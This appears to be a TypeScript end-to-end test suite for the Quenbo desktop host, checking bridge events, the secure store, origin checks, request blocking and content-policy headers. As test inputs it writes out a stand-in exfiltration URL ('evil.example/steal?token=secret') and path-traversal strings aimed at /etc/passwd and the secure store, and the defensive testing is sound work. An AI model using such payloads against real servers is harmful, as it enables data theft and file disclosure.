import { cpSync, mkdtempSync, readdirSync, rmSync } from 'node:fs';
import { type IncomingHttpHeaders, type Server, createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { readFile } from 'node:fs/promises';
import { type Browser, chromium } from 'playwright-core';
import { build } from 'vite';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import type { QuenboBridge, HostEvent } from '@quenbo/bridge';
import { HostHarness } from './host-support/harness.ts';
import type { Probe } from './host-support/probe/probe.ts';
import { QUIET_FLAGS, findChromium } from './support/chromium.ts';
import { requireLoopbackNetns } from './support/netns.ts';
import { sleep, waitFor } from '@quenbo/phone-system/wait';

type PageScope = typeof globalThis & {
  quenbo: QuenboBridge;
  violations: string[];
  seen: Record<string, HostEvent[]>;
  inlineRan?: boolean;
  externalRan?: boolean;
};

let work: string;
let fixtures: string;
let appDir: string;
let browser: Browser;
let api: Server;
let apiOrigin: string;
const apiRequests: { method: string; url: string; headers: IncomingHttpHeaders }[] = [];
const harnesses: HostHarness[] = [];

beforeAll(async () => {
  requireLoopbackNetns();
  work = mkdtempSync(join(tmpdir(), 'quenbo-host-e2e-'));
  fixtures = join(work, 'fixtures');
  cpSync(join(import.meta.dirname, 'host-support', 'pages'), fixtures, { recursive: true });
  appDir = join(work, 'app');
  await build({ configFile: join(import.meta.dirname, '..', 'web', 'vite.config.ts'), logLevel: 'warn', build: { outDir: appDir, emptyOutDir: true } });
  const probeRoot = join(import.meta.dirname, 'host-support', 'probe');
  await build({
    configFile: false,
    root: probeRoot,
    base: './',
    logLevel: 'warn',
    build: { outDir: join(appDir, 'probe'), emptyOutDir: true, assetsInlineLimit: 0, rollupOptions: { input: join(probeRoot, 'probe.html') } },
  });

  api = createServer((req, res) => {
    apiRequests.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers });
    if (req.url === '/other.html') {
      res.writeHead(200, { 'content-type': 'text/html' }).end('<!doctype html><title>Elsewhere</title><p>another origin</p>');
    } else if (req.method === 'OPTIONS') {
      res.writeHead(405, { 'access-control-allow-origin': 'https://evil.example' }).end();
    } else {
      // A server's own cross-origin answer names someone else: only the host's rewriting lets the page read it.
      res.writeHead(200, { 'content-type': 'application/json', 'x-request-id': 'r-1', 'access-control-allow-origin': 'https://evil.example' }).end('{"ok":true}');
    }
  });
  await new Promise<void>((resolve) => api.listen(0, '127.0.0.1', resolve));
  apiOrigin = `http://127.0.0.1:${(api.address() as AddressInfo).port}`;

  browser = await chromium.launch({ executablePath: findChromium(), args: [...QUIET_FLAGS], timeout: 15_000 });
});

afterEach(async () => {
  await Promise.all(harnesses.splice(0).map((h) => h.stop()));
});

afterAll(async () => {
  await browser?.close();
  api?.close();
  if (work) rmSync(work, { recursive: true, force: true });
});

async function harness(rendererDir = fixtures): Promise<HostHarness> {
  const started = await HostHarness.start(browser, { rendererDir });
  harnesses.push(started);
  return started;
}

describe('the host around a real page', () => {
  it('delivers a link that waited to the listeners that subscribed before the ready answer, not to later ones', async () => {
    const h = await harness();
    h.host.openLink('tel:+4930123');
    h.host.openLink('quenbo://voicemail');
    expect(h.window.actions).toContain('show');
    const page = await h.page();
    await page.evaluate(() => {
      const scope = globalThis as PageScope;
      scope.seen = { first: [], second: [], late: [] };
      scope.quenbo.host.subscribe((e) => scope.seen.first!.push(e));
      scope.quenbo.host.subscribe((e) => scope.seen.second!.push(e));
    });
    await waitFor('the queued link', () => page.evaluate(() => (globalThis as PageScope).seen.first!.length > 0));
    await page.evaluate(() => {
      const scope = globalThis as PageScope;
      scope.quenbo.host.subscribe((e) => scope.seen.late!.push(e));
    });
    h.host.hostEvent({ type: 'resume' });
    await waitFor('the resume event', () => page.evaluate(() => (globalThis as PageScope).seen.late!.length > 0));
    const seen = await page.evaluate(() => (globalThis as PageScope).seen);
    expect(seen.first).toEqual([{ type: 'link', url: 'quenbo://voicemail' }, { type: 'resume' }]);
    expect(seen.second).toEqual(seen.first);
    expect(seen.late).toEqual([{ type: 'resume' }]);
  });

  it('round-trips the secure store through the bridge with its failure texts', async () => {
    const h = await harness();
    const page = await h.page();
    const result = await page.evaluate(async () => {
      const store = (globalThis as PageScope).quenbo.secureStore;
      const failure = (p: Promise<unknown>) => p.then(() => 'ok', (e: Error) => e.message);
      await store.setItem('quenbo.session.v1', '{"refreshToken":"r"}');
      const read = await store.getItem('quenbo.session.v1');
      const errors = [
        await failure(store.getItem('Quenbo.session')),
        await failure(store.setItem('quenbo.big', 'x'.repeat(524_289))),
        await failure(store.setItem('quenbo.n', 5 as unknown as string)),
      ];
      for (let i = 1; i < 32; i++) await store.setItem(`quenbo.k${i}`, String(i));
      errors.push(await failure(store.setItem('quenbo.k32', 'one too many')));
      errors.push(await failure(store.setItem('quenbo.k1', 'replaced')));
      await store.removeItem('quenbo.k2');
      return { read, errors, removed: await store.getItem('quenbo.k2'), replaced: await store.getItem('quenbo.k1') };
    });
    expect(result).toEqual({
      read: '{"refreshToken":"r"}',
      errors: ['bad key', 'bad value', 'bad value', 'store full', 'ok'],
      removed: null,
      replaced: 'replaced',
    });
    const file = await readFile(join(h.userData, 'secure-store.bin'));
    const map = JSON.parse(h.shell.osEncryption.decryptString(file)) as Record<string, string>;
    expect(map['quenbo.session.v1']).toBe('{"refreshToken":"r"}');
    expect(Object.keys(map)).toHaveLength(31);
  });

  it('answers a request from a frame of another origin, or from another page, with "forbidden"', async () => {
    const h = await harness();
    const page = await h.page();
    const ask = () =>
      page.evaluate(() =>
        (globalThis as PageScope).quenbo.secureStore.getItem('quenbo.session.v1').then(
          () => 'answered',
          (e: Error) => e.message,
        ),
      );
    expect(await ask()).toBe('answered');
    await page.goto(`${apiOrigin}/other.html`);
    expect(await ask()).toBe('forbidden');
    const before = h.window.actions.length;
    await page.evaluate(() => (globalThis as PageScope).quenbo.host.focus());
    await sleep(200);
    expect(h.window.actions).toHaveLength(before);

    const stranger = await h.newPageWithBridge();
    await stranger.goto(h.url('desktop.html'));
    const answer = await stranger.evaluate(() =>
      (globalThis as PageScope).quenbo.config().then(
        () => 'answered',
        (e: Error) => e.message,
      ),
    );
    expect(answer).toBe('forbidden');
  });

  it('cancels and logs a request the policy refuses, without its query', async () => {
    const h = await harness();
    const page = await h.page();
    const navigation = await page.goto('https://evil.example/steal?token=secret').then(
      () => 'loaded',
      (e: Error) => e.message,
    );
    expect(navigation).toContain('ERR_BLOCKED_BY_CLIENT');
    expect(h.log).toContain('blocked request to https://evil.example');
    expect(h.log.join('\n')).not.toContain('secret');
    expect(apiRequests.some((r) => r.url.includes('steal'))).toBe(false);
  });

  it('strips the page origin from API requests and answers them with its own cross-origin headers', async () => {
    const h = await harness();
    const page = await h.page();
    const result = await page.evaluate(async (url) => {
      const response = await fetch(`${url}/quenbo.api.v1.Devices/List`, {
        method: 'POST',
        headers: { 'Content-Type': 'application/json', 'Connect-Protocol-Version': '1' },
        body: '{}',
      });
      return { status: response.status, requestId: response.headers.get('x-request-id'), body: await response.text() };
    }, apiOrigin);
    expect(result).toEqual({ status: 200, requestId: 'r-1', body: '{"ok":true}' });
    // Chromium answers preflights of intercepted requests itself, so only the request proper arrives here.
    const reached = apiRequests.filter((r) => r.url.endsWith('Devices/List'));
    expect(reached.map((r) => r.method)).toContain('POST');
    expect(reached.every((r) => r.headers.origin === undefined)).toBe(true);
    expect(h.forwarded.filter((r) => r.url.endsWith('Devices/List')).map((r) => r.method)).toEqual(reached.map((r) => r.method));
  });

  it('serves pages under a content policy that refuses inline script and style', async () => {
    const h = await harness();
    const page = await h.page();
    await page.goto(h.url('inline.html'));
    await page.evaluate(() => document.getElementById('root')!.click());
    const state = await page.evaluate(() => {
      const scope = globalThis as PageScope & { handlerRan?: boolean };
      return {
        externalRan: scope.externalRan,
        inlineRan: scope.inlineRan ?? false,
        handlerRan: scope.handlerRan ?? false,
        background: getComputedStyle(document.body).backgroundColor,
        violations: scope.violations,
      };
    });
    expect(state).toMatchObject({ externalRan: true, inlineRan: false, handlerRan: false });
    expect(state.background).not.toBe('rgb(255, 0, 0)');
    expect(state.violations).toEqual(expect.arrayContaining(['script-src-elem inline', 'style-src-elem inline', 'script-src-attr inline']));
    const served = h.served.find((s) => s.url.endsWith('/inline.html'));
    expect(served?.headers).toMatchObject({ 'X-Content-Type-Options': 'nosniff', 'Cross-Origin-Opener-Policy': 'same-origin', 'Referrer-Policy': 'no-referrer' });
    expect(served?.headers['Content-Security-Policy']).toContain("script-src 'self'");
  });

  it('answers 404 "not found" for paths outside the page folder', async () => {
    const h = await harness();
    const page = await h.page();
    for (const path of ['/..%2f..%2fetc%2fpasswd', '/%2e%2e/secure-store.bin', '/a%5c..%5c..%5cx', '/desktop.html%00.js', '/missing.js']) {
      const result = await page.evaluate((p) => fetch(p).then(async (r) => `${r.status} ${await r.text()}`), path);
      expect(result, path).toBe('404 not found');
    }
  });

  it('reloads the page once when allowServer names a new server, and not for the one it was served with', async () => {
    const h = await harness();
    const page = await h.page();
    const loadsBefore = h.window.navigations;
    const first = await page.evaluate(() => (globalThis as PageScope).quenbo.host.allowServer('https://pbx.example.org/'));
    expect(first).toBe(false);
    await waitFor('the reload', () => h.window.navigations === loadsBefore + 1);
    await page.waitForLoadState('load');
    await sleep(500);
    expect(h.window.navigations).toBe(loadsBefore + 1);
    expect(h.log).toContain('server changed to https://pbx.example.org: reloading the page');
    const csp = h.served.filter((s) => s.url.endsWith('/desktop.html')).at(-1)?.headers['Content-Security-Policy'];
    expect(csp).toContain("connect-src 'self' https://pbx.example.org wss://quenbo.example");
    const after = await page.evaluate(async () => {
      const quenbo = (globalThis as PageScope).quenbo;
      return { config: await quenbo.config(), again: await quenbo.host.allowServer('https://pbx.example.org') };
    });
    expect(after).toEqual({ config: { apiBaseUrl: 'https://pbx.example.org' }, again: true });
    await sleep(500);
    expect(h.window.navigations).toBe(loadsBefore + 1);
  });
});

describe('the desktop page under the host', () => {
  it('loads with no inline code: kit styles first, fonts from its own origin, the app mounted on its sign-in screen', async () => {
    const h = await harness(appDir);
    const page = await h.page();
    const problems: string[] = [];
    page.on('console', (m) => {
      if (m.type() === 'error') problems.push(m.text());
    });
    await page.getByRole('heading', { name: 'Sign in to Quenbo' }).waitFor();
    const state = await page.evaluate(async () => {
      await document.fonts.ready;
      const families = new Set<string>();
      const loaded = new Set<string>();
      document.fonts.forEach((f) => {
        families.add(f.family.replace(/"/g, ''));
        if (f.status === 'loaded') loaded.add(f.family.replace(/"/g, ''));
      });
      const first = document.head.firstElementChild as HTMLLinkElement | null;
      const root = document.getElementById('root')!;
      const hooks = (globalThis as { __quenbo_e2e?: { ringtonePlaying(): boolean; keypadTones(): number } }).__quenbo_e2e;
      return {
        firstInHead: first?.tagName === 'LINK' ? first.href : first?.tagName,
        families: [...families].sort(),
        loaded: [...loaded],
        signIn: document.querySelector('main.q-signin') !== null,
        display: root.style.display,
        inlineScripts: [...document.scripts].filter((s) => !s.src).length,
        hooks: hooks ? [hooks.ringtonePlaying(), hooks.keypadTones()] : undefined,
      };
    });
    expect(state.firstInHead).toMatch(/\/assets\/kit-[^/]+\.css$/);
    expect(state.families).toEqual(['IBMPlexSans', 'IBMPlexSans-Bold', 'IBMPlexSans-SmBld']);
    expect(state.loaded).toContain('IBMPlexSans');
    expect(state).toMatchObject({ signIn: true, display: 'flex', inlineScripts: 0, hooks: [false, 0] });
    const fonts = h.served.filter((s) => s.url.endsWith('.woff2'));
    expect(fonts.length).toBeGreaterThan(0);
    expect(fonts.every((s) => s.status === 200 && s.headers['Content-Type'] === 'font/woff2')).toBe(true);
    expect(problems).toEqual([]);
  });

  it('fetches the screens and the phone engine as chunks of its own folder, each loading under the content policy', async () => {
    const h = await harness(appDir);
    const page = await h.page();
    await page.getByRole('heading', { name: 'Sign in to Quenbo' }).waitFor();
    // The sign-in screen came as a chunk of its own, fetched by the page itself.
    expect(h.served.filter((s) => /\/assets\/sign-in-[^/]+\.js$/.test(s.url)).map((s) => s.status)).toEqual([200]);
    const html = (await readFile(join(appDir, 'desktop.html'), 'utf8')) + (await readFile(join(appDir, 'index.html'), 'utf8'));
    const entries = new Set([...html.matchAll(/src="\.\/(assets\/[^"]+\.js)"/g)].map((m) => m[1]));
    const chunks = readdirSync(join(appDir, 'assets'))
      .filter((f) => f.endsWith('.js'))
      .map((f) => `assets/${f}`)
      // Entries run once per page; the clock's worker script runs in a worker, not in the page.
      .filter((f) => !entries.has(f) && !f.startsWith('assets/clock-worker'));
    for (const name of ['sign-in', 'phone-engine', 'calls', 'voicemail', 'contacts', 'messages', 'chat', 'settings']) {
      expect(chunks.some((c) => c.startsWith(`assets/${name}-`)), name).toBe(true);
    }
    // Written out as text: the test runner would rewrite a dynamic import in a function.
    const result = await page.evaluate(`(async (paths) => {
      const violations = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective + ' ' + e.blockedURI));
      const loads = await Promise.all(paths.map((p) => import(new URL(p, location.href).href).then(() => 'ok', (e) => String(e))));
      return { loads, violations };
    })(${JSON.stringify(chunks)})`);
    expect(result).toEqual({ loads: chunks.map(() => 'ok'), violations: [] });
    for (const chunk of chunks) {
      const served = h.served.find((s) => s.url.endsWith(`/${chunk}`));
      expect(served?.status, chunk).toBe(200);
      expect(served?.headers['Content-Type'], chunk).toBe('text/javascript; charset=utf-8');
    }
  });

  it('mounts once until unmounted, keeps desktop storage in the host, and follows a portal’s theme', async () => {
    const h = await harness(appDir);
    const page = await h.page();
    await page.goto(h.url('probe/probe.html'));
    const result = await page.evaluate(async () => {
      const probe = (globalThis as unknown as { probe: Probe }).probe;
      const root = document.getElementById('root')!;
      const bridge = probe.desktopBridge()!;
      const { handle } = probe.mountApp(root, { mode: 'desktop', apiBaseUrl: 'https://pbx.example.org', secureStore: bridge.secureStore, hostBridge: bridge.host });
      let second = 'mounted twice';
      try {
        probe.mountApp(root, { mode: 'desktop' });
      } catch (e) {
        second = (e as Error).message;
      }
      const desktop = {
        config: probe.getRunConfig(),
        role: handle.role(),
        dialSignedOut: handle.dial('2001'),
        dialBlank: handle.dial('   '),
        display: root.style.display,
      };
      await probe.getPageStorage().setItem('quenbo.prefs.v1', '{"theme":"dark"}');
      const stored = await bridge.secureStore.getItem('quenbo.prefs.v1');
      // Page storage goes to the host; the audio devices' own record (written once the devices are
      // listed, whenever that is) may be in local storage.
      const local = Object.keys(localStorage).filter((key) => key.startsWith('quenbo:'));
      probe.appState.set({ signedIn: true });
      const dialSignedIn = handle.dial(' 2001 ');
      handle.unmount();

      // The desktop app put its own theme on the document; an embedding portal starts with none.
      document.documentElement.removeAttribute('data-theme');
      const ended: number[] = [];
      const portal = probe.mountApp(root, { mode: 'portal', hostBridge: { onSessionEnded: () => ended.push(1) } }).handle;
      const themes = [probe.appState.read().theme];
      document.documentElement.setAttribute('data-theme', 'dark');
      await new Promise((r) => setTimeout(r, 50));
      themes.push(probe.appState.read().theme);
      document.documentElement.removeAttribute('data-theme');
      document.documentElement.classList.add('light');
      await new Promise((r) => setTimeout(r, 50));
      themes.push(probe.appState.read().theme);
      probe.appState.set({ portal: { state: 'ended' } });
      probe.appState.set({ portal: { state: 'ended' } });
      await probe.getPageStorage().setItem('quenbo.session.v1', 'portal-session');
      const portalState = { config: probe.getRunConfig(), role: portal.role(), themes, ended: ended.length, session: sessionStorage.getItem('quenbo:quenbo.session.v1') };
      portal.unmount();
      return { second, desktop, stored, local, dialSignedIn, portal: portalState };
    });
    expect(result).toEqual({
      second: 'Quenbo is already mounted on this page',
      desktop: {
        config: { mode: 'desktop', apiBaseUrl: 'https://pbx.example.org', loginUrl: undefined },
        role: 'leader',
        dialSignedOut: false,
        dialBlank: false,
        display: 'flex',
      },
      stored: '{"theme":"dark"}',
      local: [],
      // Signed in, the leader hands the trimmed target to the app's controller.
      dialSignedIn: true,
      portal: {
        config: { mode: 'portal', apiBaseUrl: h.pageOrigin, loginUrl: undefined },
        // Outside the desktop the tab joins the election and leads only once it has settled.
        role: 'candidate',
        themes: ['system', 'dark', 'light'],
        ended: 1,
        session: 'portal-session',
      },
    });
  });
});
